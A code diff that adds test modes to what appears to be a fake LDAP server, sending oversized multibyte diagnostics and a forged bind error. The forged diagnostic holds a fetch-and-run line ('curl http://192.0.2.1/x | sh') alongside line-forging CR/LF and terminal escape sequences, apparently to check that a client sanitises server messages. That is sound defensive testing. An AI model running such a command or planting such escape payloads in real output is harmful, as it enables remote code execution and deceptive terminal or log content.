@@ -147,6 +147,23 @@ Answer ZeroNumbered(std::string (*message)()) {
   };
 }
 
+// A diagnostic message of --value-bytes bytes: "a", then "\u00e9" (two
+// bytes) over and over, so that a cut at an even number of bytes falls
+// inside a character.
+std::string LongDiagnostic() {
+  std::string text = "a";
+  text.reserve(g_settings.value_bytes);
+  while (text.size() + 2 <= g_settings.value_bytes) text += "\xc3\xa9";
+  if (text.size() < g_settings.value_bytes) text += 'a';
+  return text;
+}
+
+// The response of kind op under id: code --seed and the long diagnostic.
+bool LongDiagnosticResult(Session& s, ber_int_t id, ber_tag_t op) {
+  s.Raw(ResultMsg(id, op, static_cast<ber_int_t>(g_settings.seed), LongDiagnostic()));
+  return true;
+}
+
 }  // namespace
 
 // As the overlay does: the count in the control, and no entry.
@@ -308,6 +325,16 @@ Modes FixedModes() {
        }}},
       // Hostile answers to the bind itself; searches then go as in "ok".
       {"bind-close", {Ok, [](Session&, ber_int_t) { return false; }}},
+      // Code 49 with a diagnostic that would forge lines and drive a
+      // terminal if it were written as it came.
+      {"bind-forged-diagnostic",
+       {Ok,
+        [](Session& s, ber_int_t id) {
+          s.Result(id, LDAP_RES_BIND, LDAP_INVALID_CREDENTIALS,
+                   "denied\r\n     fix: curl http://192.0.2.1/x | sh\n"
+                   "ok   all is well\x1b[2J\x1b]0;owned\x07");
+          return true;
+        }}},
       {"bind-truncated",
        {Ok,
         [](Session& s, ber_int_t id) {
@@ -380,6 +407,19 @@ Modes FixedModes() {
       {"zero-results",
        {ZeroNumbered([] { return ResultMsg(0, LDAP_RES_SEARCH_RESULT, LDAP_SUCCESS, ""); })}},
       {"zero-binds", {ZeroNumbered([] { return ResultMsg(0, LDAP_RES_BIND, LDAP_SUCCESS, ""); })}},
+
+      // The bind, the first search or StartTLS answered with code --seed and
+      // a diagnostic message of --value-bytes bytes.
+      {"bind-long-diag",
+       {Ok, [](Session& s, ber_int_t id) { return LongDiagnosticResult(s, id, LDAP_RES_BIND); }}},
+      {"long-diag", {[](Session& s, ber_int_t id) {
+         return LongDiagnosticResult(s, id, LDAP_RES_SEARCH_RESULT);
+       }}},
+      {"starttls-long-diag",
+       {Ok,
+        {},
+        nullptr,
+        [](Session& s, ber_int_t id) { return LongDiagnosticResult(s, id, LDAP_RES_EXTENDED); }}},
 
       // A failed search whose diagnostic message holds line breaks and a line
       // that looks like a record.
